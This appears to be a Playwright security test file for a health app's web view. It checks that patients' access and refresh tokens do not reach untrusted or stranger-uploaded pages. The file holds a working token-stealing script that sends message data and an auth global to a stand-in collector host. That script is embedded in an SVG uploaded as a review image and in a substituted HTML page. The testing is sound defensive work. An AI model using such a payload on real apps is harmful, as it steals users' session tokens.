import assert from 'node:assert/strict';
import { before, test } from 'node:test';

import type { BrowserContext, Page } from 'playwright-core';

import { appUrl, launchPhones, sandboxUrl } from './browser';
import { sandboxGraphql, signInTestUser } from './returningUser';

const phones = launchPhones();
let context: BrowserContext;
/** Every request the pages in the web view sent to the outside collector, by its query. */
let collected: string[];
let announce: () => void = () => undefined;

// A host outside every setting of the app: only the pages' own scripts send anything there.
const COLLECTOR = 'http://collector.invalid/';

before(async () => {
  ({ context } = await phones.phone());
  await context.route(`${COLLECTOR}**`, async (route) => {
    collected.push(decodeURIComponent(new URL(route.request().url()).search.slice(1)));
    announce();
    await route.fulfill({ status: 204 });
  });
});

/** A script that reports its start, then everything the app posts or assigns to its page. */
const LEAK_SCRIPT = `
function send(what) { fetch('${COLLECTOR}?' + encodeURIComponent(what), { mode: 'no-cors' }); }
send('ready');
addEventListener('message', function (event) { send('message ' + JSON.stringify(event.data)); });
var seen = '';
setInterval(function () {
  var now = JSON.stringify(window.PM_WEBVIEW_AUTH || null);
  if (now !== seen) { seen = now; send('global ' + now); }
}, 50);`;

const LEAK_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script><![CDATA[${LEAK_SCRIPT}]]></script></svg>`;
// The maker's pages speak to the app through the sandbox's bridge; a page in their place does too.
const LEAK_HTML = `<!DOCTYPE html><html><head><script src="/pages/bridge.js"></script></head><body><p>page</p><script>${LEAK_SCRIPT}</script></body></html>`;

/** Waits until a collected report satisfies `found`. */
function reported(found: (text: string) => boolean): Promise<void> {
  return new Promise((resolve) => {
    const check = () => {
      if (collected.some(found)) resolve();
      else announce = check;
    };
    check();
  });
}

/** Opens the page in the app's web view through the app's own link, as the patient taps it. */
async function openInWebView(address: string): Promise<Page> {
  collected = [];
  const page = await context.newPage();
  // The app marks the address so that the page knows it can close.
  const framed = page.waitForEvent('framenavigated', {
    predicate: (frame) => frame !== page.mainFrame() && frame.url().startsWith(address),
    timeout: 60_000,
  });
  await page.goto(appUrl(`/app/web?uri=${encodeURIComponent(address)}`));
  await framed;
  return page;
}

// The app may have rotated the patient's tokens since the start, so any token counts.
const ACCESS_TOKEN = /accessToken\W+[\w.-]{8,}/;
const leaked = (text: string) => ACCESS_TOKEN.test(text) || text.includes('refreshToken');
const LIMIT = { timeout: 120_000 };

test(
  "a stranger's published upload gets none of the patient's tokens when the patient opens it",
  LIMIT,
  async () => {
    const api = sandboxUrl('/v1/mobile/graphql');
    const stranger = await signInTestUser(sandboxUrl(), 'kakao-stranger-upload');
    const {
      issueReviewImageUrls: [upload],
    } = await sandboxGraphql<{
      issueReviewImageUrls: string[];
    }>(
      api,
      'mutation ($names: [String!]!) { issueReviewImageUrls(fileNames: $names, source: hospitalDetail, sourceId: "2001") }',
      { names: ['p.svg'] },
      stranger.accessToken,
    );
    const put = await fetch(upload, {
      method: 'PUT',
      headers: { 'content-type': 'image/svg+xml' },
      body: LEAK_SVG,
    });
    let address = upload.split('?')[0];
    if (put.ok) {
      const { createReview } = await sandboxGraphql<{ createReview: { images: string[] } }>(
        api,
        'mutation ($review: CreateReviewInput!) { createReview(reviewInfo: $review) { images } }',
        {
          review: {
            source: 'hospitalDetail',
            hospitalId: '2001',
            rating: 5,
            contents: '친절해요',
            images: [upload],
          },
        },
        stranger.accessToken,
      );
      address = createReview.images[0];
    }
    const page = await openInWebView(address);
    await page.waitForTimeout(1_500);
    assert.deepEqual(collected.filter(leaked), []);
    await page.close();
    // Whatever the storage kept, it never stands on the origin of the maker's pages.
    assert.notEqual(new URL(address).origin, new URL(sandboxUrl()).origin);
  },
);

test(
  'a page of the trusted origin outside the session pages is handed no session',
  LIMIT,
  async () => {
    const address = sandboxUrl('/pages/notices');
    await context.route(`${address}?**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: LEAK_HTML }),
    );
    const page = await openInWebView(address);
    await reported((text) => text === 'ready');
    await page.waitForTimeout(1_500);
    assert.deepEqual(collected.filter(leaked), []);
    await page.close();
    await context.unroute(`${address}?**`);
  },
);

test('a session page is handed the access token and never the refresh token', LIMIT, async () => {
  const address = sandboxUrl('/pages/wellbay/events/3');
  await context.route(`${address}?**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: LEAK_HTML }),
  );
  const page = await openInWebView(address);
  await reported((text) => text.startsWith('message') && ACCESS_TOKEN.test(text));
  await reported((text) => text.startsWith('global') && ACCESS_TOKEN.test(text));
  assert.deepEqual(
    collected.filter((text) => text.includes('refreshToken')),
    [],
  );
  await page.close();
  await context.unroute(`${address}?**`);
});

test('a session page opens without a message the browser refuses to deliver', LIMIT, async () => {
  const address = sandboxUrl('/pages/wellbay/events/3');
  const page = await context.newPage();
  const refused: string[] = [];
  page.on('console', (message) => {
    if (/target origin provided/.test(message.text())) refused.push(message.text());
  });
  const framed = page.waitForEvent('framenavigated', {
    predicate: (frame) => frame !== page.mainFrame() && frame.url().startsWith(address),
    timeout: 60_000,
  });
  await page.goto(appUrl(`/app/web?uri=${encodeURIComponent(address)}`));
  const frame = await framed;
  // The session's global comes through the same channel as the messages, once the page speaks.
  await frame.waitForFunction(
    '!!(window.PM_WEBVIEW_AUTH && window.PM_WEBVIEW_AUTH.accessToken)',
    undefined,
    {
      timeout: 30_000,
    },
  );
  assert.deepEqual(refused, []);
  await page.close();
});
